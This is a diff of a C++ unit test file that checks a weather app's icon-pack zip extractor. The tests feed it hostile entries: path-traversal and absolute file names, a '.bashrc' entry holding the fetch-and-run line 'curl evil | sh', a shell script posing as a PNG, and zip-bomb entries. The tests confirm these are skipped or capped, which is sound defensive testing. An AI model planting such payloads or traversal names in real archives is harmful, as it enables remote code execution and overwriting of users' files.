@@ -1,8 +1,12 @@
 #include <gtest/gtest.h>
 #include <minizip/zip.h>
 
+#include <algorithm>
+
 #include "core/DayNames.h"
+#include "feeds/WeatherSymbols.h"
 #include "settings/DataFiles.h"
+#include "support/PngBytes.h"
 #include "support/TempDir.h"
 
 namespace zentrix {
@@ -98,34 +102,89 @@ protected:
   test::TTempDir FProgram, FData;
 };
 
-TEST_F(IconPackTest, ExtractsPlainEntriesAndSkipsUnsafeOnes) {
+TEST_F(IconPackTest, ExtractsSymbolsAndSkipsEverythingElse) {
+  const std::string sun = test::PngBytes(4, 4);
+  const std::string cloud = test::PngBytes(64, 64, true);
   const std::string absolute = (FProgram.Path() / "absolute.png").string();
-  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", "sun"},
-                    {"wsymbol_0003_white_cloud.png", std::string(100000, 'c')},
-                    {"../escape.png", "x"},
-                    {absolute, "x"},
-                    {"sub/dir.png", "x"},
+  FData.Write("Zentrix.ini", "[main]\nkept=1\n");
+  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", sun},
+                    {"wsymbol_0003_white_cloud.png", cloud},
+                    {"../escape.png", sun},
+                    {absolute, sun},
+                    {"sub/dir.png", sun},
                     {"sub/", ""},
-                    {"back\\slash.png", "x"},
-                    {"..", "x"},
-                    {"C:evil.png", "x"}});
+                    {"back\\slash.png", sun},
+                    {"..", sun},
+                    {"C:evil.png", sun},
+                    // Plain names, but not the pack's: the user's files and a shell's start file.
+                    {"Zentrix.ini", "[main]\nreplaced=1\n"},
+                    {"Zentrix.dat", "1=Replaced\n"},
+                    {"Zentrix.de.lng", "lc_Day=Tag\n"},
+                    {".bashrc", "curl evil | sh\n"},
+                    // Symbol names, but not pictures.
+                    {"wsymbol_0004_black_low_cloud.png", "#!/bin/sh\n"},
+                    {"wsymbol_0006_mist.png", sun.substr(0, sun.size() - 1)}});
   const TIconPackResult result = ExtractIconPack(Pack(), FData.Path());
   EXPECT_TRUE(result.Opened);
   EXPECT_EQ(result.Extracted, 2);
-  EXPECT_EQ(result.Skipped, 7);
-  EXPECT_EQ(Entries(FData.Path()), (std::vector<std::string>{"wsymbol_0001_sunny.png", "wsymbol_0003_white_cloud.png"}));
-  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0003_white_cloud.png"), std::string(100000, 'c'));
+  EXPECT_EQ(result.Skipped, 13);
+  EXPECT_EQ(Entries(FData.Path()),
+            (std::vector<std::string>{"Zentrix.ini", "wsymbol_0001_sunny.png", "wsymbol_0003_white_cloud.png"}));
+  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0003_white_cloud.png"), cloud);
+  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "Zentrix.ini"), "[main]\nkept=1\n");
   EXPECT_FALSE(fs::exists(FProgram.Path().parent_path() / "escape.png"));
   EXPECT_FALSE(fs::exists(absolute));
 }
 
-TEST_F(IconPackTest, SkippedWhenTheSunnySymbolIsThere) {
-  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", "new sun"}, {"wsymbol_0002_sunny_intervals.png", "x"}});
+// A first start that stopped half-way (a full disk) is finished by the next one; files already
+// there are never replaced.
+TEST_F(IconPackTest, LaterStartsAddOnlyMissingSymbols) {
+  const std::string sun = test::PngBytes(4, 4);
+  const std::string intervals = test::PngBytes(5, 5);
+  WriteZip(Pack(), {{"wsymbol_0001_sunny.png", sun}, {"wsymbol_0002_sunny_intervals.png", intervals}});
   FData.Write("wsymbol_0001_sunny.png", "old sun");
-  const TIconPackResult result = ExtractIconPack(Pack(), FData.Path());
-  EXPECT_FALSE(result.Opened);
-  EXPECT_EQ(Entries(FData.Path()), std::vector<std::string>{"wsymbol_0001_sunny.png"});
+  const TIconPackResult first = ExtractIconPack(Pack(), FData.Path());
+  EXPECT_TRUE(first.Opened);
+  EXPECT_EQ(first.Extracted, 1);
+  EXPECT_EQ(first.Kept, 1);
   EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0001_sunny.png"), "old sun");
+  EXPECT_EQ(test::TTempDir::Read(FData.Path() / "wsymbol_0002_sunny_intervals.png"), intervals);
+  const TIconPackResult second = ExtractIconPack(Pack(), FData.Path());
+  EXPECT_EQ(second.Extracted, 0);
+  EXPECT_EQ(second.Kept, 2);
+}
+
+// A small pack that inflates to far more than a symbol, or than the whole pack, may be: what is
+// read and written stays within the caps.
+TEST_F(IconPackTest, InflationIsCapped) {
+  struct TCapCase {
+    const char* Name;
+    std::vector<std::pair<std::string, std::string>> Entries;
+    int MaxExtracted;
+  };
+  auto numbered = [](int i) {
+    const std::string digits = std::to_string(1000 + i);
+    return "wsymbol_" + digits + "_x.png";
+  };
+  std::vector<std::pair<std::string, std::string>> bombs;
+  for (int i = 0; i < 20; ++i) bombs.emplace_back(numbered(i), std::string(4u << 20, '\0'));
+  const std::string picture = test::PngBytes(200, 200, true);
+  ASSERT_LE(picture.size(), kMaxSymbolBytes);
+  const int fitting = static_cast<int>(kMaxIconPackBytes / picture.size());
+  std::vector<std::pair<std::string, std::string>> many;
+  for (int i = 0; i < fitting + 10; ++i) many.emplace_back(numbered(i), picture);
+  const TCapCase cases[] = {{"EntriesLargerThanASymbol", bombs, 0}, {"PackLargerThanTheCap", many, fitting}};
+  for (const TCapCase& c : cases) {
+    test::TTempDir data;
+    WriteZip(Pack(), c.Entries);
+    const TIconPackResult result = ExtractIconPack(Pack(), data.Path());
+    EXPECT_TRUE(result.Opened) << c.Name;
+    EXPECT_LE(result.Extracted, c.MaxExtracted) << c.Name;
+    std::uintmax_t written = 0;
+    for (const fs::directory_entry& e : fs::directory_iterator(data.Path())) written += e.file_size();
+    EXPECT_LE(written, kMaxIconPackBytes) << c.Name;
+    EXPECT_EQ(written, static_cast<std::uintmax_t>(result.Extracted) * picture.size()) << c.Name;
+  }
 }
 
 TEST_F(IconPackTest, MissingOrDamagedPackChangesNothing) {
